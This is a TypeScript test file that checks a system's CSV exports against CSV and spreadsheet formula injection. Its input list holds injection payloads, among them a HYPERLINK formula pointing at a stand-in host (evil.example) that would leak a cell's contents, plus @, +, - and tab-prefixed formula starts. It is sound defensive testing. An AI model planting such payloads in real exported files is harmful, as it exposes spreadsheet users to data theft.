// Every CSV file the system writes, fed texts that try to break out of their cell or to reach a
// spreadsheet as a formula, read back with an RFC 4180 reader of the tests' own: each record keeps
// its columns and no cell starts a formula.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { TransactionRecord } from "../../core/records/index.ts";
import { csvText } from "../../core/csv/csvWriter.ts";
import { exportMerchantsCsv } from "../../console/operatorData/index.ts";
import { transactionsCsvText } from "../../ledger/exports/transactionsCsv.ts";
import { labelCategories, ledgerCsvText } from "../../ledger/transactionsScreen/ledgerModel.ts";
import { summaryCsvText } from "../../reports/reportsHub/reportsHubModel.ts";
import { startConsoleService, type ConsoleService } from "../support/consoleService.ts";
import { readCsv } from "../support/csvReader.ts";

/**
 * Feeds one list of awkward texts through the CSV writer and the four exports built for users, and
 * reads the results back with a separate reader. The reader is tested first, since the later
 * checks trust what it returns. The writer's test compares exact cells, while the exports are
 * checked by expectSafe for row count, column count and formula starts. The list's length sets the
 * expected number of rows in several tests, so texts can be added, but the writer's expected cells
 * must then grow with it.
 */
const HOSTILE = [
  '"=HYPERLINK(""http://evil.example/""&A2)"',
  "=HYPERLINK(\"http://evil.example/\")",
  "+251911000000",
  "-2+3",
  "@SUM(A1:A9)",
  "\t=1+1",
  "\r=1+1",
  "  =1+1",
  "\n-cmd",
  'a, "b", c',
  "line one\r\nline two",
  'ends with a quote"',
];

/** What a spreadsheet would run: a formula start after any blanks, or a leading tab or carriage return. A plain number is a number. */
const startsFormula = (cell: string) => !/^-?\d+(\.\d+)?$/.test(cell) && /^(\s*[=+\-@]|[\t\r])/.test(cell);

/**
 * The row count includes any header line. A text that broke out of its cell would add a record or
 * a column, and the reader throws on broken quoting.
 */
function expectSafe(text: string, columns: number, rows: number) {
  const records = readCsv(text);
  expect(records).toHaveLength(rows);
  for (const record of records) expect(record).toHaveLength(columns);
  // Comparing the offending cells with an empty list makes a failure show them. A cell of -5
  // passes as a plain number, -2+3 is caught, and '-2+3 passes because it starts with the quote
  // mark.
  expect(records.flat().filter(startsFormula)).toEqual([]);
  return records;
}

describe("the reader", () => {
  it.each([
    ["plain and quoted fields", 'a,"b,c"\n"d ""e""",f', [["a", "b,c"], ['d "e"', "f"]]],
    ["CRLF line ends and a line break inside quotes", '"x\r\ny",z\r\n1,2\r\n', [["x\r\ny", "z"], ["1", "2"]]],
    ["empty fields, quoted and not", ',""\n"",', [["", ""], ["", ""]]],
    ["nothing", "", []],
  ])("reads %s", (_name, text, records) => {
    // A closing line end must not add an empty record, and empty text gives no records at all;
    // otherwise the row counts below would be off by one.
    expect(readCsv(text)).toEqual(records);
  });

  it.each([
    ["a quote inside an unquoted field", 'a,b"c'],
    ["text after a closing quote", '"a"b,c'],
    ["an unterminated quoted field", '"a,b'],
  ])("refuses %s", (_name, text) => {
    // A lenient reader would accept badly quoted output and hide the writer's mistakes.
    expect(() => readCsv(text)).toThrow();
  });
});

describe("the writer", () => {
  it("writes every text back whole, formula starts behind a quote mark, line breaks as blanks, numbers as numbers", () => {
    // The second column runs from -5 to 6, so it includes negative numbers, which must come back
    // without a quote mark in front.
    const records = expectSafe(csvText(HOSTILE.map((text, i) => [text, i - 5])), 2, HOSTILE.length);
    // A carriage return and a line feed become one blank each, so "\r=1+1" turns into "' =1+1" and
    // a CRLF leaves two blanks. A tab is kept behind the quote mark. The first text begins with a
    // double quote, not a formula sign, and stays as it is.
    expect(records.map((record) => record[0])).toEqual([
      '"=HYPERLINK(""http://evil.example/""&A2)"',
      "'=HYPERLINK(\"http://evil.example/\")",
      "'+251911000000",
      "'-2+3",
      "'@SUM(A1:A9)",
      "'\t=1+1",
      "' =1+1",
      "'  =1+1",
      "' -cmd",
      'a, "b", c',
      "line one  line two",
      'ends with a quote"',
    ]);
    expect(records.map((record) => record[1])).toEqual(HOSTILE.map((_, i) => String(i - 5)));
  });
});

describe("each file", () => {
  // Puts the text into both the category name and the description, at minute i past nine on 10
  // March 2026 local time, which lies inside the ledger test's range.
  const entry = (text: string, i: number) =>
    ({ id: `t${i}`, businessId: "b1", date: new Date(2026, 2, 10, 9, i).toISOString(), type: i % 2 ? "income" : "expense", amount: -100 * i, categoryId: "c-own", categoryName: text, description: text, quantity: 1, paymentMethod: "cash", status: "paid", creatorId: "owner" }) as TransactionRecord;
  const entries = HOSTILE.map(entry);

  it("the date-range transactions CSV", () => {
    // One record per entry plus the header.
    expectSafe(transactionsCsvText(entries), 8, HOSTILE.length + 1);
  });

  it("the ledger CSV", () => {
    // The awkward texts also arrive as category labels and as the viewer's name, and the viewer is
    // the creator of every entry.
    const text = ledgerCsvText({ rows: entries, from: "2026-03-10", to: "2026-03-10", lang: "en", calendar: "gregorian", categories: labelCategories(HOSTILE.map((name) => ({ id: "c-own", name }))), viewer: { uid: "owner", displayName: HOSTILE[0] }, team: [] });
    expectSafe(text, 6, HOSTILE.length + 1);
  });

  it("the report summary CSV", () => {
    // A negative revenue must stay a plain number and not be taken for a formula.
    expectSafe(summaryCsvText({ grossRevenue: -250, expenses: 98_000 }), 2, 3);
  });

  describe("the merchants CSV", () => {
    let scene: ConsoleService;
    beforeAll(async () => {
      scene = await startConsoleService();
      await scene.seed(Object.fromEntries(HOSTILE.map((name, i) => [`businesses/csv${i}`, { id: `csv${i}`, name, ownerId: `owner-${i}`, phone: `09110000${String(i).padStart(2, "0")}` }])));
    });
    afterAll(() => scene.close());

    it("keeps every business on its own line", async () => {
      const text = await exportMerchantsCsv(scene.operatorEmail, { client: scene.operator });
      // Counted from the service instead of from the list, so businesses the scene holds besides
      // the seeded ones are included.
      const businesses = (await scene.listed("businesses")).length;
      expectSafe(text, 2, businesses + 1);
    });
  });
});
